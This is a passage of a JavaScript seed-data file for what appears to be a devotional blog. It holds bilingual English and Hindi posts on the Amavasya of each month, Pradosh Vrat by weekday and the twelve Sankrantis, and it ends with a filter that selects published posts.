      para('Each month names its own: Chaitra Amavasya, Vaishakha Amavasya, Jyeshtha Amavasya, Ashadha Amavasya, Shravana Amavasya, Bhadrapada Amavasya, Ashvina Amavasya, Kartika Amavasya, Margashirsha Amavasya, Pausha Amavasya, Magha Amavasya and Phalguna Amavasya, and in an Adhika year Adhika Jyeshtha Amavasya.'),
    ]),
    categories: [5],
    image: null,
  },
  {
    id: 317,
    slug: 'amavasya-pitru-smaran',
    date: '2026-05-11T06:00:00',
    title: 'अमावस्या: पितृ-स्मरण का दिन',
    content: blocks([
      para('अमावस्या पितरों के स्मरण, प्रार्थना, तर्पण और दान का दिन है। माघ की मौनी अमावस्या मौन रहकर और सर्व पितृ अमावस्या पितृ पक्ष के अंत में मनाई जाती है।'),
      para('हर मास की अपनी अमावस्या: चैत्र अमावस्या, वैशाख अमावस्या, ज्येष्ठ अमावस्या, आषाढ़ अमावस्या, श्रावण अमावस्या, भाद्रपद अमावस्या, आश्विन अमावस्या, कार्तिक अमावस्या, मार्गशीर्ष अमावस्या, पौष अमावस्या, माघ अमावस्या और फाल्गुन अमावस्या; अधिक मास में अधिक ज्येष्ठ अमावस्या।'),
    ]),
    categories: [5, 3],
    image: null,
  },
  {
    id: 316,
    slug: 'pradosh-vrat-by-weekday',
    date: '2026-05-05T06:00:00',
    title: 'Pradosh Vrat by Weekday',
    content: blocks([
      para('Pradosh falls on the thirteenth lunar day, twice a month, and Shiva is worshipped at dusk with a lamp and Om Namah Shivaya. Its name follows the weekday it falls on.'),
      list([
        'Ravi Pradosh Vrat (Sunday): health and long life',
        'Som Pradosh Vrat (Monday): wishes fulfilled',
        'Bhaum Pradosh Vrat (Tuesday): relief from debts',
        'Budh Pradosh Vrat (Wednesday): learning and speech',
        'Guru Pradosh Vrat (Thursday): wisdom and good counsel',
        'Shukra Pradosh Vrat (Friday): harmony at home',
        'Shani Pradosh Vrat (Saturday): patience and children',
      ]),
    ]),
    categories: [5],
    image: null,
  },
  {
    id: 315,
    slug: 'pradosh-vrat-vaar-anusar',
    date: '2026-05-04T06:00:00',
    title: 'वार के अनुसार प्रदोष व्रत',
    content: blocks([
      para('प्रदोष त्रयोदशी तिथि को मास में दो बार आता है; संध्या के समय दीप और “ॐ नमः शिवाय” के साथ शिव पूजन होता है। इसका नाम उस दिन के वार से होता है।'),
      list([
        'रवि प्रदोष व्रत: आरोग्य और दीर्घायु',
        'सोम प्रदोष व्रत: मनोकामना पूर्ति',
        'भौम प्रदोष व्रत: ऋण से मुक्ति',
        'बुध प्रदोष व्रत: विद्या और वाणी',
        'गुरु प्रदोष व्रत: विवेक और सत्परामर्श',
        'शुक्र प्रदोष व्रत: घर में सौहार्द',
        'शनि प्रदोष व्रत: धैर्य और संतान',
      ]),
    ]),
    categories: [5, 3],
    image: null,
  },
  {
    id: 314,
    slug: 'twelve-sankrantis',
    date: '2026-04-28T06:00:00',
    title: 'The Twelve Sankrantis of the Solar Year',
    content: blocks([
      para('A Sankranti is the day the Sun enters a new sign. Ritual bathing, Surya worship and charity mark each one; Makar Sankranti is the best known.'),
      para('Mesha Sankranti, Vrishabha Sankranti, Mithuna Sankranti, Karka Sankranti, Simha Sankranti, Kanya Sankranti, Tula Sankranti, Vrishchika Sankranti, Dhanu Sankranti, Makar Sankranti, Kumbha Sankranti and Meena Sankranti.'),
    ]),
    categories: [5],
    image: null,
  },
  {
    id: 313,
    slug: 'barah-sankranti',
    date: '2026-04-27T06:00:00',
    title: 'सौर वर्ष की बारह संक्रांति',
    content: blocks([
      para('जिस दिन सूर्य नई राशि में प्रवेश करता है, वह संक्रांति कहलाती है। स्नान, सूर्योपासना और दान इसकी परंपरा है; मकर संक्रांति सबसे प्रसिद्ध है।'),
      para('मेष संक्रांति, वृषभ संक्रांति, मिथुन संक्रांति, कर्क संक्रांति, सिंह संक्रांति, कन्या संक्रांति, तुला संक्रांति, वृश्चिक संक्रांति, धनु संक्रांति, मकर संक्रांति, कुंभ संक्रांति और मीन संक्रांति।'),
    ]),
    categories: [5, 3],
    image: null,
  },
];

/** The posts a visitor may see: published ones (password-protected ones included). */
export const publishedArticles = seedArticles.filter((post) => (post.status ?? 'publish') === 'publish');
